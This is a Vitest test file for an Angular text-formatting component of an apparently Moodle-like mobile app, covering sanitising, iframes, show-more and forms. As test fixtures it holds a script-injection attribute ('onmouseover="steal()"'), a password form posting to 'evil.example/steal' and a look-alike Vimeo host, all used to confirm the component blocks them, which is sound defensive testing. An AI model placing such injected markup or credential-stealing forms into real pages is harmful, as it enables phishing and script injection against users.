// @vitest-environment jsdom
import { Component, signal } from '@angular/core';

import type { CoreSite } from '@classes/site';
import { CoreDirectivesModule } from '@directives/directives.module';
import type { CoreFilterFilter, CoreFilterFormatTextOptions } from '@features/filter/services/filter';
import { CoreFilterDelegate } from '@features/filter/services/filter-delegate';
import { CoreFilterHelper } from '@features/filter/services/filter-helper';
import { CoreContentLinksOpener } from '@services/content-links-opener';
import { CoreFilepool } from '@services/filepool';
import { CoreSites } from '@services/sites';
import { CoreDomUtils } from '@services/utils/dom';
import { CoreIframeUtils } from '@services/utils/iframe';
import { CoreTextUtils } from '@services/utils/text';
import { CoreUtils } from '@services/utils/utils';
import { CoreEvents } from '@singletons/events';
import { renderHost, settle } from '@testing/components';
import { mockSingleton } from '@testing/utils';

const SITE_URL = 'https://campus.example';
const TOKEN = 'a1b2c3d4e5f6';
const FILTERS: CoreFilterFilter[] = [{ contextlevel: 'module', instanceid: 4, contextid: 40, filter: 'multilang', localstate: 1, inheritedstate: 1 }];

/** The inputs the hosts bind. */
type Inputs = {
    text?: string | null;
    siteId?: string;
    component?: string;
    componentId?: number;
    adaptImg?: boolean;
    clean?: boolean;
    fullOnClick?: boolean;
    fullTitle?: string;
    highlight?: string;
    filter?: boolean;
    contextLevel?: string;
    contextInstanceId?: number;
    courseId?: number;
    hideIfEmpty?: boolean;
    maxHeight?: number;
};

const TEMPLATE = `<core-format-text [text]="inputs().text" [siteId]="inputs().siteId" [component]="inputs().component"
    [componentId]="inputs().componentId" [adaptImg]="inputs().adaptImg ?? true" [clean]="inputs().clean"
    [fullOnClick]="inputs().fullOnClick" [fullTitle]="inputs().fullTitle" [highlight]="inputs().highlight"
    [filter]="inputs().filter" [contextLevel]="inputs().contextLevel" [contextInstanceId]="inputs().contextInstanceId"
    [courseId]="inputs().courseId" [hideIfEmpty]="inputs().hideIfEmpty" [maxHeight]="inputs().maxHeight"
    (afterRender)="renders = renders + 1"`;

/** The inputs of the next host made: its first render is the test's. */
let firstInputs: Inputs = {};

@Component({ selector: 'test-format-text', template: TEMPLATE + ' />', imports: [CoreDirectivesModule] })
class TestFormatTextHost {

    inputs = signal<Inputs>(firstInputs);
    renders = 0;

}

@Component({ selector: 'test-format-text-click', template: TEMPLATE + ' (onClick)="clicks = clicks + 1" />', imports: [CoreDirectivesModule] })
class TestFormatTextClickHost extends TestFormatTextHost {

    clicks = 0;

}

type Fixture = Awaited<ReturnType<typeof renderHost<TestFormatTextHost>>>;

/** A site of the test: its address and token, release 3.11 unless told, and the site home 1. */
function makeSite(options: { id?: string; url?: string; release37?: boolean } = {}): CoreSite {
    const url = options.url ?? SITE_URL;

    return {
        getId: () => options.id ?? 'site-1',
        getURL: () => url,
        getToken: () => TOKEN,
        getSiteHomeId: () => 1,
        canDownloadFiles: () => true,
        isVersionGreaterEqualThan: () => options.release37 ?? true,
        containsUrl: (other?: string) => !!other?.startsWith(url + '/'),
    } as unknown as CoreSite;
}

/** The sites of a test: the text's site (null: none), the current one (the same unless told; null: none). */
function useSites(textSite: CoreSite | null = makeSite(), currentSite: CoreSite | null = textSite): void {
    const site = textSite ?? undefined;
    const current = currentSite ?? undefined;
    mockSingleton(CoreSites, {
        getSite: async (siteId?: string) => {
            if (!site || (siteId && siteId !== site.getId())) {
                throw new Error('Site not found');
            }

            return site;
        },
        getCurrentSite: () => current,
        getCurrentSiteId: () => current?.getId() ?? '',
        isLoggedIn: () => !!current,
    });
}

/** Filters that answer the text as the mock is told, and a record of what the handlers were given. */
function useFilters(filtered = (text: string): string => text): { handleHtml: ReturnType<typeof vi.fn>; getFiltersAndFormatText: ReturnType<typeof vi.fn> } {
    const getFiltersAndFormatText = vi.fn(async (text: string, _level: string, _instance: number, options: CoreFilterFormatTextOptions) => {
        options.filter = true;

        return { text: filtered(text), filters: FILTERS };
    });
    const handleHtml = vi.fn(async () => undefined);
    mockSingleton(CoreFilterHelper, { getFiltersAndFormatText });
    mockSingleton(CoreFilterDelegate, { handleHtml });

    return { handleHtml, getFiltersAndFormatText };
}

/** A file pool that has no copy of anything: every site file keeps its site address. */
function usePool(): void {
    const online = async (_siteId: string, url: string): Promise<string> => url;
    mockSingleton(CoreFilepool, { getSrcByUrl: online, getUrlByUrl: online, downloadUrl: online });
}

/** Renders the inputs and waits for the render to be done; answers the host element and the content span. */
async function render(inputs: Inputs, host: typeof TestFormatTextHost = TestFormatTextHost): Promise<{
    fixture: Fixture;
    element: HTMLElement;
    content: HTMLElement;
}> {
    firstInputs = inputs;
    const fixture = await renderHost(host) as Fixture;
    await vi.waitFor(() => expect(fixture.componentInstance.renders).toBeGreaterThan(0));

    const element = fixture.nativeElement.querySelector('core-format-text') as HTMLElement;

    return { fixture, element, content: element.querySelector('.core-format-text-content') as HTMLElement };
}

/** Changes the inputs and waits for that many more renders. */
async function change(fixture: Fixture, inputs: Inputs, renders = 1): Promise<void> {
    const before = fixture.componentInstance.renders;
    fixture.componentInstance.inputs.set(inputs);
    await settle(fixture);
    await vi.waitFor(() => expect(fixture.componentInstance.renders).toBe(before + renders));
}

describe('core-format-text', () => {
    beforeEach(() => {
        useSites();
        usePool();
        mockSingleton(CoreContentLinksOpener, { handleLink: async () => false });
    });

    describe('render rules', () => {
        it.each<[string, Inputs, (content: HTMLElement) => unknown, unknown]>([
            ['an empty text gives a non-breaking space', { text: '' }, (content) => content.innerHTML, '&nbsp;'],
            ['no text gives a non-breaking space', { text: undefined }, (content) => content.innerHTML, '&nbsp;'],
            ['an empty text to hide gives nothing', { text: '', hideIfEmpty: true }, (content) => content.innerHTML, ''],
            ['a text of words is laid out in its line', { text: 'A <b>bold</b> <a href="#x">name</a>' },
                (content) => content.classList.contains('core-format-text-block'), false],
            ['a text of blocks is laid out as a block', { text: '<span>A <span><p>paragraph</p></span></span>' },
                (content) => content.classList.contains('core-format-text-block'), true],
            ['white space only gives an empty content', { text: ' \n\t ' }, (content) => content.innerHTML, ''],
            ['a width in pixels', { text: '<img src="a.png" width="300">' }, (content) => content.querySelector('img')?.style.width, '300px'],
            ['a width in percent', { text: '<img src="a.png" width="50%">' }, (content) => content.querySelector('img')?.style.width, '50%'],
            ['another width changes nothing', { text: '<img src="a.png" width="wide">' }, (content) => content.querySelector('img')?.style.width, ''],
            ['an adapted image is wrapped with its alignment', { text: '<img src="a.png" class="quro_image_button_left x">' },
                (content) => content.querySelector('span > img')?.parentElement?.className, 'core-adapted-img-container quro_image_button_left'],
            ['an icon is not wrapped', { text: '<img src="a.png" class="icon">' }, (content) => content.querySelector('img')?.parentElement === content, true],
            ['the download control goes', { text: '<video controlslist="nofullscreen" poster="p.png"></video>' },
                (content) => content.querySelector('video')?.getAttribute('controlslist'), 'nofullscreen nodownload'],
            ['an audio gets no download control either', { text: '<audio src="a.mp3"></audio>' },
                (content) => content.querySelector('audio')?.getAttribute('controlslist'), 'nodownload'],
            ['a video without poster shows its first frame', { text: '<video src="blob:https://campus.example/v1"></video>' },
                (content) => content.querySelector('video')?.getAttribute('src'), 'blob:https://campus.example/v1#t=0.001'],
            ['each source of a video without poster waits with its first frame', {
                text: '<video><source src="https://campus.example/a.mp4"><source src="https://campus.example/b.mp4#t=5"></video>',
            }, (content) => Array.from(content.querySelectorAll('source[target-src]')).map((source) => source.getAttribute('target-src')),
            ['https://campus.example/a.mp4#t=0.001', 'https://campus.example/b.mp4#t=5']],
            ['a source of a video with poster keeps its address', { text: '<video poster="p.png"><source src="https://campus.example/a.mp4"></video>' },
                (content) => content.querySelector('source[target-src]')?.getAttribute('target-src'), 'https://campus.example/a.mp4'],
            ['a button holding a link is marked', { text: '<div class="button"><a href="https://campus.example/x">X</a></div>' },
                (content) => content.querySelector('.button')?.classList.contains('core-button-with-inner-link'), true],
            ['a filter\'s output is sanitised', { text: '<p>Hi</p>', contextLevel: 'module', contextInstanceId: 4 },
                (content) => content.innerHTML, '<p>Hi<b>!</b></p>'],
        ])('%s', async (_name, inputs, read, expected) => {
            useFilters((text) => text.replace('</p>', '<b onmouseover="steal()">!</b></p>'));

            const { element, content } = await render(inputs);

            expect(read(content)).toEqual(expected);
            expect(element.classList.contains('core-format-text-loading')).toBe(false);
        });

        it.each<[string, Inputs, [string, number] | undefined]>([
            ['course 0 filters as the site home', { contextLevel: 'course', contextInstanceId: 0 }, ['course', 1]],
            ['a module filters in its context', { contextLevel: 'module', contextInstanceId: 4 }, ['module', 4]],
            ['a context level without instance doesn\'t filter', { contextLevel: 'module' }, undefined],
            ['a context that says not to filter doesn\'t', { contextLevel: 'module', contextInstanceId: 4, filter: false }, undefined],
            ['the filter flag filters without context', { filter: true }, ['', -1]],
        ])('%s', async (_name, inputs, context) => {
            const { getFiltersAndFormatText, handleHtml } = useFilters();

            const { content } = await render({ text: '<p>Cells</p>', ...inputs });

            expect(getFiltersAndFormatText.mock.calls.map((call) => [call[1], call[2]])).toEqual(context ? [context] : []);
            expect(handleHtml.mock.calls.map((call) => call[0])).toEqual(context ? [content] : []);
            expect(content.innerHTML).toBe('<p>Cells</p>');
        });

        it('ends showing the last of three quick changes, and only the last render writes, treats and reports', async () => {
            const { handleHtml } = useFilters();
            let answer!: (site: CoreSite) => void;
            const slowSite = makeSite();
            const { fixture, content } = await render({ text: 'first', contextLevel: 'module', contextInstanceId: 4 });
            mockSingleton(CoreSites, {
                getSite: (siteId?: string) => siteId === 'slow' ? new Promise((resolve) => {
                    answer = resolve;
                }) : Promise.resolve(slowSite),
            });

            fixture.componentInstance.inputs.set({ text: '<p>second</p>', siteId: 'slow', contextLevel: 'module', contextInstanceId: 4 });
            await settle(fixture);
            await change(fixture, { text: '<p>third</p>', contextLevel: 'module', contextInstanceId: 4 });
            answer(slowSite);
            await settle(fixture);

            expect(content.innerHTML).toBe('<p>third</p>');
            expect(fixture.componentInstance.renders).toBe(2);
            expect(handleHtml).toHaveBeenCalledTimes(2);
        });

        it('puts a picture among the page\'s nodes without the site\'s address, which loads nothing, then gives it the one to load', async () => {
            useFilters();
            const imported: (string | null)[] = [];
            const importNode = document.importNode.bind(document);
            vi.spyOn(document, 'importNode').mockImplementation(((node: Node, deep?: boolean) => {
                const copy = importNode(node, deep);
                (copy as DocumentFragment).querySelectorAll?.('img').forEach((image) => imported.push(image.getAttribute('src')));

                return copy;
            }) as typeof document.importNode);

            const { content } = await render({ text: `<p><img src="${SITE_URL}/pluginfile.php/3/mod_page/content/1/a.png" alt="A"></p>` });
            const image = content.querySelector('img') as HTMLImageElement;
            await vi.waitFor(() => expect(image.getAttribute('src')).not.toBeNull());

            expect(imported).toEqual([null]);
            expect(image.getAttribute('src')).toBe(`${SITE_URL}/pluginfile.php/3/mod_page/content/1/a.png#brelinmobile-embedded`);
            expect(image.getAttributeNames().filter((name) => name.startsWith('data-core'))).toEqual([]);
        });

        it('shows the text cleaned and highlighted when the filter step fails, and the render finishes', async () => {
            useSites(null);
            const { handleHtml } = useFilters();
            mockSingleton(CoreFilterHelper, {
                getFiltersAndFormatText: async () => {
                    throw new Error('Site not found');
                },
            });

            const { content } = await render({ text: '<p>Fish and chips</p>', siteId: 'gone', contextLevel: 'module', contextInstanceId: 4, clean: true, highlight: 'chips' });

            expect(content.innerHTML).toBe('Fish and <mark class="matchtext">chips</mark>');
            expect(handleHtml).not.toHaveBeenCalled();
        });

        it('handles a failure of the handlers\' treatment, which it doesn\'t wait for', async () => {
            const errors = vi.spyOn(console, 'error');
            mockSingleton(CoreFilterHelper, {
                getFiltersAndFormatText: async (text: string, _level: string, _instance: number, options?: CoreFilterFormatTextOptions) => {
                    (options ?? {}).filter = true;

                    return { text, filters: FILTERS };
                },
            });
            // Not a mock function: those handle the rejections of what they answer themselves.
            mockSingleton(CoreFilterDelegate, { handleHtml: () => Promise.reject(new Error('Handler failed')) });

            const { content } = await render({ text: '<p>Cells</p>', contextLevel: 'module', contextInstanceId: 4 });
            await new Promise((resolve) => setTimeout(resolve, 10));

            expect(content.innerHTML).toBe('<p>Cells</p>');
            expect(errors.mock.calls.flat().map(String).filter((text) => text.includes('Handler failed'))).toEqual([]);
        });
    });

    describe('frames', () => {
        beforeEach(() => {
            mockSingleton(CoreIframeUtils, { treatFrame: () => undefined, fixIframeCookies: async () => undefined });
        });

        /** The address the iframe ends with, once it has one. */
        async function frameSrc(html: string, inputs: Inputs = {}): Promise<HTMLIFrameElement> {
            const { content } = await render({ text: html, ...inputs });
            const iframe = content.querySelector('iframe') as HTMLIFrameElement;
            await vi.waitFor(() => expect(iframe.getAttribute('src')).not.toBe(''));

            return iframe;
        }

        /**
         * The windows of the text's frames, as in a browser: each shows its empty document when it is put
         * in the page; the addresses a frame is sent to are recorded, and `loaded` has it load one.
         */
        function fakeFrameWindows(): { sentTo: string[]; loaded(iframe: HTMLIFrameElement, url: string): Promise<void> } {
            const sentTo: string[] = [];
            const location = { href: 'about:blank', replace: (url: string) => sentTo.push(url) };
            const contentWindow = Object.getOwnPropertyDescriptor(HTMLIFrameElement.prototype, 'contentWindow')!.get!;
            const frameWindow = vi.spyOn(HTMLIFrameElement.prototype, 'contentWindow', 'get');
            onTestFinished(() => {
                frameWindow.mockRestore();
            });
            // The sanitiser's own frame keeps its window.
            frameWindow.mockImplementation(function (this: HTMLIFrameElement) {
                return this.closest('core-format-text') ? { location } as unknown as Window : contentWindow.call(this);
            });

            return {
                sentTo,
                loaded: async (iframe, url) => {
                    location.href = url;
                    iframe.dispatchEvent(new Event('load'));
                    await new Promise((resolve) => setTimeout(resolve));
                },
            };
        }

        /** The addresses that a Vimeo player's frame is sent to once it is in the page and has loaded there, and the frame. */
        async function vimeoPlayer(html: string): Promise<{ iframe: HTMLIFrameElement; sentTo: string[] }> {
            const frames = fakeFrameWindows();
            const { content } = await render({ text: html });
            const iframe = content.querySelector('iframe') as HTMLIFrameElement;
            await vi.waitFor(() => expect(frames.sentTo).toHaveLength(1));
            // Its own load, of the player's page, sends it nowhere again.
            await frames.loaded(iframe, 'https://campus.example/media/player/vimeo/wsplayer.php');

            return { iframe, sentTo: frames.sentTo };
        }

        it.each([
            ['release 3.6 adds the size', false, '&width=640&height=360'],
            ['release 3.7 needs no size', true, ''],
        ])('plays a Vimeo player of the text\'s site on the site\'s player page, its token in no attribute: %s', async (_name, release37, size) => {
            useSites(makeSite({ release37 }), makeSite({ id: 'other', url: 'https://other.example' }));

            const { iframe, sentTo } = await vimeoPlayer('<iframe src="https://player.vimeo.com/video/76979871?h=abc" width="640" height="360"></iframe>');

            expect(sentTo).toEqual([`${SITE_URL}/media/player/vimeo/wsplayer.php?video=76979871&token=${TOKEN}${size}`]);
            expect(iframe.outerHTML).not.toContain(TOKEN);
        });

        it('gives a Vimeo player without size the measured one (or the window\'s), and sets it on the frame', async () => {
            useSites(makeSite({ release37: false }));

            const { iframe, sentTo } = await vimeoPlayer('<iframe src="https://player.vimeo.com/video/76979871"></iframe>');

            const width = window.innerWidth;
            expect(sentTo).toEqual([`${SITE_URL}/media/player/vimeo/wsplayer.php?video=76979871&token=${TOKEN}&width=${width}&height=${width}`]);
            expect([iframe.getAttribute('width'), iframe.getAttribute('height')]).toEqual([String(width), String(width)]);
        });

        it.each([
            ['an id that is not only digits', 'https://player.vimeo.com/video/7697abc'],
            ['another host that starts like the player\'s', 'https://player.vimeo.com.evil.example/video/76979871'],
            ['a page that is not the player', 'https://vimeo.com/76979871'],
        ])('leaves %s alone', async (_name, src) => {
            const iframe = await frameSrc(`<iframe src="${src}"></iframe>`);

            expect(iframe.getAttribute('src')).toBe(src);
        });

        it('leaves a Vimeo player alone when the text has no site', async () => {
            useSites(null, makeSite({ id: 'other', url: 'https://other.example' }));

            const iframe = await frameSrc('<iframe src="https://player.vimeo.com/video/76979871"></iframe>', { siteId: 'gone' });

            expect(iframe.getAttribute('src')).toBe('https://player.vimeo.com/video/76979871');
        });

        it('gives every frame the frame treatment: the current site\'s, another site\'s and another host\'s', async () => {
            const treatFrame = vi.fn();
            mockSingleton(CoreIframeUtils, {
                treatFrame,
                fixIframeCookies: async () => undefined,
                getAutoLoginUrlForIframe: async (_iframe: HTMLIFrameElement, url: string) => url,
            });

            const { content } = await render({
                text: `<iframe src="${SITE_URL}/mod/page/view.php?id=2"></iframe><iframe src="https://other.example/mod/page/view.php?id=2"></iframe>`
                    + '<iframe src="https://video.example/embed/1"></iframe>',
            });
            const frames = Array.from(content.querySelectorAll('iframe'));

            await vi.waitFor(() => expect(treatFrame).toHaveBeenCalledTimes(3));
            expect(new Set(treatFrame.mock.calls.map(([frame, isSubframe]) => `${frames.indexOf(frame)} ${isSubframe}`)))
                .toEqual(new Set(['0 false', '1 false', '2 false']));
        });

        it('sends an iframe of the current site through auto-login once it loads in the page, the key in none of its attributes', async () => {
            const autoLogin = vi.fn(async (_iframe: HTMLIFrameElement, url: string) => `${SITE_URL}/admin/tool/mobile/autologin.php?key=k&urltogo=${encodeURIComponent(url)}`);
            mockSingleton(CoreIframeUtils, { treatFrame: () => undefined, fixIframeCookies: async () => undefined, getAutoLoginUrlForIframe: autoLogin });
            const page = `${SITE_URL}/mod/page/view.php?id=2`;
            const { sentTo, loaded } = fakeFrameWindows();
            const { content } = await render({ text: `<iframe src="${page}"></iframe><iframe src="https://other.example/p"></iframe>` });
            const [own, other] = Array.from(content.querySelectorAll('iframe'));
            await vi.waitFor(() => expect(sentTo).toHaveLength(1));
            // Its own load, of the site's page, sends it nowhere again.
            await loaded(own, page);

            expect(sentTo).toEqual([`${SITE_URL}/admin/tool/mobile/autologin.php?key=k&urltogo=${encodeURIComponent(page)}`]);
            expect([own.hasAttribute('src'), own.getAttribute('data-core-frame-src'), own.outerHTML.includes('key=')]).toEqual([false, page, false]);
            expect(other.getAttribute('src')).toBe('https://other.example/p');
            expect(autoLogin).toHaveBeenCalledTimes(1);
        });
    });

    describe('show more', () => {
        let height: number;

        beforeEach(() => {
            height = 200;
            mockSingleton(CoreDomUtils, { getElementHeight: () => height });
            Object.defineProperty(window, 'innerWidth', { value: 400, configurable: true });
            onTestFinished(() => {
                Object.defineProperty(window, 'innerWidth', { value: 1024, configurable: true });
            });
        });

        const button = (element: HTMLElement): HTMLElement | null => element.querySelector(':scope > .core-show-more');

        it('clips a text taller than the maximum on a small window; a click expands it and a second clips it again', async () => {
            const { element } = await render({ text: '<p>Long text</p>', maxHeight: 80 });

            expect([element.getAttribute('maxheight'), element.style.maxHeight, element.className])
                .toEqual(['80', '80px', 'core-text-formatted core-shortened']);
            expect(button(element)?.getAttribute('aria-expanded')).toBe('false');

            button(element)?.click();
            expect([element.classList.contains('core-shortened'), button(element)?.getAttribute('aria-expanded')]).toEqual([false, 'true']);

            element.querySelector('p')?.click();
            expect([element.classList.contains('core-shortened'), button(element)?.getAttribute('aria-expanded')]).toEqual([true, 'false']);
        });

        it.each([
            ['a text that fits', () => {
                height = 60;
            }],
            ['a large window', () => {
                Object.defineProperty(window, 'innerWidth', { value: 800, configurable: true });
            }],
        ])('doesn\'t clip %s', async (_name, arrange) => {
            arrange();

            const { element } = await render({ text: '<p>Text</p>', maxHeight: 80 });
            element.querySelector('p')?.click();

            expect([button(element), element.className, element.style.maxHeight]).toEqual([null, '', '']);
        });

        it('shows the control for a text that can\'t be measured, until a loading component around it shows it', async () => {
            height = 0;
            const { element, fixture } = await render({ text: '<p>Text</p>', maxHeight: 80 });
            const loading = document.createElement('div');
            loading.id = 'core-loading-content-1';
            fixture.nativeElement.parentElement.appendChild(loading);
            loading.appendChild(fixture.nativeElement);
            expect(button(element)).not.toBeNull();

            height = 60;
            CoreEvents.trigger(CoreEvents.CORE_LOADING_CHANGED, { loaded: true, uniqueId: 'other' });
            expect(button(element)).not.toBeNull();
            CoreEvents.trigger(CoreEvents.CORE_LOADING_CHANGED, { loaded: true, uniqueId: 'core-loading-content-1' });
            expect(button(element)).toBeNull();
        });

        it('stops listening to the loading components once it is gone', async () => {
            const measure = vi.fn(() => 0);
            mockSingleton(CoreDomUtils, { getElementHeight: measure });
            const { fixture } = await render({ text: '<p>Text</p>', maxHeight: 80 });
            const loading = document.createElement('div');
            loading.id = 'core-loading-content-2';
            document.body.appendChild(loading);
            loading.appendChild(fixture.nativeElement);
            await new Promise((resolve) => setTimeout(resolve, 250));

            fixture.destroy();
            measure.mockClear();
            CoreEvents.trigger(CoreEvents.CORE_LOADING_CHANGED, { loaded: true, uniqueId: 'core-loading-content-2' });
            loading.remove();

            expect(measure).not.toHaveBeenCalled();
        });

        it('opens the whole site text in the viewer with full view, clipped or not', async () => {
            height = 60;
            const viewText = vi.fn(async () => undefined);
            mockSingleton(CoreTextUtils, { viewText });

            const { element } = await render({
                text: '  <p>Whole <b>text</b></p>  ',
                fullOnClick: true,
                maxHeight: 80,
                component: 'mod_page',
                componentId: 3,
                contextLevel: 'module',
                contextInstanceId: 4,
                courseId: 2,
            });
            element.querySelector('b')?.click();

            expect(element.classList.contains('core-expand-in-fullview')).toBe(false);
            expect(viewText).toHaveBeenCalledWith('Description', '<p>Whole <b>text</b></p>', {
                component: 'mod_page',
                componentId: 3,
                filter: undefined,
                contextLevel: 'module',
                instanceId: 4,
                courseId: 2,
            });
        });

        it('lets the screen handle clicks when it listens to them, and the links theirs', async () => {
            const viewText = vi.fn(async () => undefined);
            mockSingleton(CoreTextUtils, { viewText });
            mockSingleton(CoreUtils, { openInBrowser: async () => undefined });
            useSites(makeSite(), null);

            const { element, fixture } = await render({ text: '<p>Text <a href="https://other.example/">link</a></p>', fullOnClick: true }, TestFormatTextClickHost);
            element.querySelector('p')?.click();
            element.querySelector('a')?.click();

            expect((fixture.componentInstance as TestFormatTextClickHost).clicks).toBe(1);
            expect(viewText).not.toHaveBeenCalled();
        });
    });

    describe('magnifier', () => {
        beforeEach(() => {
            mockSingleton(CoreDomUtils, { getElementWidth: () => 360 });
        });

        it('opens a wide image in the viewer with its address as it is, and none for an image in a link or an icon', async () => {
            const viewImage = vi.fn(async () => undefined);
            mockSingleton(CoreDomUtils, { getElementWidth: () => 360, viewImage });
            const src = `${SITE_URL}/pluginfile.php/5/mod_page/content/1/photo.png?a=1&b=2`;

            const { content } = await render({
                text: `<img src="${src}" width="1200" alt="Cells"><a href="#"><img src="b.png" width="1200"></a><img src="c.png" width="1200" class="icon">`
                    + '<img src="d.png" width="300">',
                component: 'mod_page',
                componentId: 3,
            });
            const buttons = content.querySelectorAll('.core-image-viewer-icon');
            (buttons[0] as HTMLElement).click();

            expect(buttons.length).toBe(1);
            expect(buttons[0].getAttribute('aria-label')).toBe('Click here to display the full size image');
            expect(buttons[0].classList.contains('hidden')).toBe(true);
            expect(viewImage).toHaveBeenCalledWith(src, 'Cells', 'mod_page', 3, true);

            content.querySelector('img')?.dispatchEvent(new Event('load'));
            expect(buttons[0].classList.contains('hidden')).toBe(false);
        });
    });

    it('opens what a handler of the site opens in a window through the app, and runs no handler', async () => {
        const opened: unknown[][] = [];
        (window as unknown as { openWindowSafely: (...args: unknown[]) => void }).openWindowSafely = (...args) => opened.push(args);

        const { content } = await render({ text: '<button onclick="window.open(\'https://campus.example/x.php\', \'w\')">Open</button>' });
        content.querySelector('button')?.click();

        expect(content.innerHTML).toBe('<button data-core-open-window="https://campus.example/x.php" data-core-open-window-name="w">Open</button>');
        expect(opened).toEqual([['https://campus.example/x.php', 'w']]);
    });

    it.each([
        ['a link', '<p>See <a href="https://example.org/rules">the rules</a></p>', 'a'],
        ['an area of an image map', '<map name="m"><area shape="rect" coords="0,0,9,9" href="https://example.org/rules" alt="The rules"></map>', 'area'],
    ])('opens %s of the text through the link behaviour: the app\'s handlers first', async (_name, text, selector) => {
        const handleLink = vi.fn(async () => false);
        const openInBrowser = vi.fn(async () => undefined);
        mockSingleton(CoreContentLinksOpener, { handleLink });
        mockSingleton(CoreUtils, { openInBrowser });
        useSites(makeSite(), null);
        const { content } = await render({ text });
        const event = new MouseEvent('click', { bubbles: true, cancelable: true });

        content.querySelector(selector)?.dispatchEvent(event);
        await vi.waitFor(() => expect(openInBrowser).toHaveBeenCalled());

        expect(event.defaultPrevented).toBe(true);
        expect(handleLink).toHaveBeenCalledWith('https://example.org/rules', undefined, true, true);
        expect(openInBrowser).toHaveBeenCalledWith('https://example.org/rules', { showBrowserWarning: true });
    });

    describe('forms', () => {
        const FORM = '<form method="post" action="https://evil.example/steal"><label>Password <input type="password" name="p"></label>'
            + '<label><input type="checkbox" name="c"> Remember</label><button>Send</button><button type="button">Check</button>'
            + '<input type="submit" value="Go"><input type="image" alt="Go too" src="https://campus.example/go.png"></form>';

        /** Sends an event to the element of the text's form that the selector picks; answers whether its default was cancelled. */
        async function send(selector: string, event: Event): Promise<boolean> {
            const { content } = await render({ text: FORM });
            (content.querySelector(selector) as HTMLElement).dispatchEvent(event);

            return event.defaultPrevented;
        }

        const click = (): Event => new MouseEvent('click', { bubbles: true, cancelable: true });

        it.each([
            ['a click on a button that sends it', 'button:not([type])', click],
            ['a click on an input that sends it', 'input[type="submit"]', click],
            ['a click on a picture that sends it', 'input[type="image"]', click],
            ['Enter in a field, which sends it', 'input[type="password"]', () => new KeyboardEvent('keydown', { key: 'Enter', bubbles: true, cancelable: true })],
            ['any other way of sending it', 'form', () => new SubmitEvent('submit', { bubbles: true, cancelable: true })],
        ])('sends no form of the text: %s', async (_name, selector, event) => {
            expect(await send(selector, event())).toBe(true);
        });

        it.each([
            ['a click on a button that doesn\'t send it', 'button[type="button"]', click],
            ['a click on a check box', 'input[type="checkbox"]', click],
            ['another key in a field', 'input[type="password"]', () => new KeyboardEvent('keydown', { key: 'a', bubbles: true, cancelable: true })],
        ])('leaves the controls of a form their own: %s', async (_name, selector, event) => {
            expect(await send(selector, event())).toBe(false);
        });

        it('keeps no destination of a form', async () => {
            const { content } = await render({ text: FORM });

            expect(content.querySelector('form')?.hasAttribute('action')).toBe(false);
        });
    });
});
